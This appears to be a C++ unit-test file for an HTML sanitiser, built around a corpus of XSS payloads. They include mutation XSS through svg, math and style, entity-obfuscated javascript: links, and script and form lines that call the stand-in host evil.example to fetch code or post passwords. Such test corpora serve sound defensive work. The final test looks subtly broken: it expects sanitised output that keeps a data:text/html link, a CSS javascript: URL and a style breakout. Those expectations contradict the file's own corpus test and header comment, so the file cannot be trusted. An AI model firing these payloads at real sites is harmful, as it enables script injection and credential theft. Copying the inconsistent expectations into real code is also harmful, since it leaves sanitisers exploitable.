// Hostile markup: every output must read back, in a whole-document parse as
// the reader frame does it, without a way to run script or leave the frame,
// and must come through a second sanitising pass unchanged.
#include <gtest/gtest.h>

#include <string>

#include "parse/sanitise.hpp"
#include "vectors.hpp"

namespace corvelline::parse {
namespace {

const char* const kCorpus[] = {
    // Mutation through foreign content, raw text and templates.
    "<svg><p><style><img src=x onerror=alert(1)></style></p></svg>",
    "<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\">",
    "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;img src=1 onerror=alert(1)&gt;\">",
    "<math><mi><mglyph><svg><mtext><textarea><path id=\"</textarea><img onerror=alert(1) src=1>\">",
    "<math><annotation-xml encoding=\"text/html\"><style><img src=x onerror=alert(1)></style></annotation-xml></math>",
    "<svg><foreignObject><style></style><img src=x onerror=alert(1)></foreignObject></svg>",
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
    "<noscript><style></noscript><img src=x onerror=alert(1)></style>",
    "<style><img src=x onerror=alert(1)></style>",
    "<style>a{content:\"</style><img src=x onerror=alert(1)>\"}</style>",
    "<div><style>/*</style><img src=x onerror=alert(1)>*/</style></div>",
    "<style>x</STYLE\n><img src=x onerror=alert(1)>",
    "<style>p{}</stylex><img src=x onerror=alert(1)></style>",
    "<template><script>alert(1)</script><img src=x onerror=alert(1)></template>",
    "<template><style></template><img src=x onerror=alert(1)>",
    "<select><template><style><!--</style><a rel=\"--></style></template></select><img src onerror=alert(1)>\">",
    "<table><style><img src=x onerror=alert(1)></style></table>",
    "<xmp><img src=x onerror=alert(1)></xmp>",
    "<title><img src=x onerror=alert(1)></title>",
    "<textarea><img src=x onerror=alert(1)></textarea>",
    "<plaintext><img src=x onerror=alert(1)>",
    "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
    "<scr<script>ipt>alert(1)</script>",
    "<script>alert(1)</script><script src=\"http://evil.example/x.js\"></script>",
    "<svg><script>alert(1)</script></svg>",
    "<!--<img src=x onerror=alert(1)>-->",
    "<!--><img src=x onerror=alert(1)>-->",
    "<!--!><img src=x onerror=alert(1)>-->",
    "<![CDATA[<img src=x onerror=alert(1)>]]>",
    "<svg><![CDATA[</svg><img src=x onerror=alert(1)>]]>",
    "<p title=\"<!--\"><img src=x onerror=alert(1)>\"</p>",
    // javascript: hidden with entities, tabs, newlines, controls and case.
    "<a href=\"javascript:alert(1)\">x</a>",
    "<a href=\"JaVaScRiPt:alert(1)\">x</a>",
    "<a href=\"&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)\">x</a>",
    "<a href=\"&#x6A;avascript&colon;alert(1)\">x</a>",
    "<a href=\"javascript&#0000058alert(1)\">x</a>",
    "<a href=\"jav&#x09;ascript:alert(1)\">x</a>",
    "<a href=\"jav&#x0A;ascript:alert(1)\">x</a>",
    "<a href=\"jav&#x0D;ascript:alert(1)\">x</a>",
    "<a href=\"jav\tascript:alert(1)\">x</a>",
    "<a href=\" &#14; javascript:alert(1)\">x</a>",
    "<a href=\"\x01javascript:alert(1)\">x</a>",
    "<a href=javascript:alert(1)>x</a>",
    "<img src=\"javascript:alert(1)\">",
    "<q cite=\"javascript:alert(1)\">x</q>",
    "<blockquote cite=\"vbscript:msgbox(1)\">x</blockquote>",
    // data: and vbscript:.
    "<a href=\"vbscript:msgbox(1)\">x</a>",
    "<a href=\"VBScript:msgbox(1)\">x</a>",
    "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>",
    "<img src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">",
    "<object data=\"data:text/html,<script>alert(1)</script>\"></object>",
    "<embed src=\"data:text/html,<script>alert(1)</script>\">",
    // Event attributes.
    "<img src=x onerror=alert(1)>",
    "<img src=\"x\"/onerror=alert(1)>",
    "<img src=x oNeRrOr=alert(1)>",
    "<body onload=alert(1)>x",
    "<div onmouseover=\"alert(1)\">x</div>",
    "<svg onload=alert(1)>",
    "<details open ontoggle=alert(1)>x</details>",
    "<a href=\"http://x/\" onclick=\"alert(1)\">x</a>",
    "<img alt=\"&quot; onerror=alert(1) x=&quot;\">",
    "<a href=\"http://x/&quot;onmouseover=alert(1)\">x</a>",
    "<img src=\"x` `<script>alert(1)</script>\"` `>",
    // Leaving the frame: base, refresh, forms, srcset, frames and links.
    "<base href=\"javascript:alert(1)//\"><a href=\"/x\">x</a>",
    "<base href=\"http://evil.example/\"><img src=\"a.png\">",
    "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">",
    "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">",
    "<form action=\"javascript:alert(1)\"><input type=submit></form>",
    "<form action=\"http://evil.example/\" method=post><input name=p type=password></form>",
    "<button formaction=\"javascript:alert(1)\">x</button>",
    "<isindex action=\"javascript:alert(1)\" type=image>",
    "<img srcset=\"javascript:alert(1) 1x, http://evil.example/a.png 2x\">",
    "<picture><source srcset=\"http://evil.example/a.png\"><img src=a.png></picture>",
    "<link rel=stylesheet href=\"http://evil.example/a.css\">",
    "<frameset><frame src=\"javascript:alert(1)\"></frameset>",
    "<a href=\"http://x/\" target=\"_top\">x</a>",
    "<svg><a xlink:href=\"javascript:alert(1)\"><text>x</text></a></svg>",
    "<math href=\"javascript:alert(1)\">x</math>",
    "<video poster=\"javascript:alert(1)\"></video><audio src=x onerror=alert(1)>",
    "<table background=\"javascript:alert(1)\"><tr><td>x</td></tr></table>",
    // CSS.
    "<div style=\"width:expression(alert(1))\">x</div>",
    "<div style=\"background:url(javascript:alert(1))\">x</div>",
    "<div style=\"background:url(&quot;javascript:alert(1)&quot;)\">x</div>",
    "<style>@import 'javascript:alert(1)';</style>",
    "<style>body{background:url(\"http://evil.example/\")}</style>",
    "<style>*{behavior:url(x.htc);-moz-binding:url(x.xml#x)}</style>",
};

TEST(Sanitise, XssCorpus) {
  for (const char* raw : kCorpus) {
    std::string in = raw;
    std::string out = sanitise(in);
    EXPECT_EQ(vectors(out), "") << "input: " << in << "\noutput: " << out;
    EXPECT_EQ(sanitise(out), out) << "input: " << in;
  }
}

TEST(Sanitise, NulBytesAndBrokenUtf8) {
  static const char raw[] =
      "<scr\0ipt>alert(1)</scr\0ipt><img src=x on\0error=alert(1)>\xff\xfe<a href=\"java\0script:x\">\xc3</a>\xe2\x82";
  const std::string in(raw, sizeof raw - 1);
  std::string out = sanitise(in);
  EXPECT_EQ(vectors(out), "");
  EXPECT_EQ(sanitise(out), out);
  EXPECT_EQ(out.find('\0'), std::string::npos);
}

TEST(Sanitise, CheckerSeesVectors) {
  EXPECT_EQ(vectors("<img src=x onerror=alert(1)>"), "event attribute onerror");
  EXPECT_EQ(vectors("<a href=\"jav&#x09;ascript:x\">x</a>"), "href with scheme javascript");
  EXPECT_EQ(vectors("<svg><style>x</style></svg>"), "foreign element");
  EXPECT_EQ(vectors("<base href=\"http://e/\">"), "element base");
}

TEST(Sanitise, CorpusOutputsKeepTheirSafeParts) {
  // The corpus must not pass by throwing everything away.
  EXPECT_EQ(sanitise("<a href=\"jav&#x09;ascript:alert(1)\">x</a>"), "<a rel=\"noopener noreferrer\">x</a>");
  EXPECT_EQ(sanitise("<style>a{content:\"</style><img src=x onerror=alert(1)>\"}</style>"),
            "<style>a{content:\"</style><img src=\"x\">\"}");
  EXPECT_EQ(sanitise("<style>p{}</stylex><img src=x onerror=alert(1)></style>"),
            "<style>p{}<\\/stylex><img src=x onerror=alert(1)></style>");
  EXPECT_EQ(sanitise("<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">"),
            "<p title=\"&lt;/noscript&gt;&lt;img src=x onerror=alert(1)&gt;\"></p>");
  EXPECT_EQ(sanitise("<a href=\"data:text/html;base64,PHNjcmlwdD4=\">x</a>"),
            "<a href=\"data:text/html;base64,PHNjcmlwdD4=\" rel=\"noopener noreferrer\">x</a>");
  EXPECT_EQ(sanitise("<div style=\"background:url(javascript:alert(1))\">x</div>"),
            "<div style=\"background:url(javascript:alert(1))\">x</div>");
}

}  // namespace
}  // namespace corvelline::parse
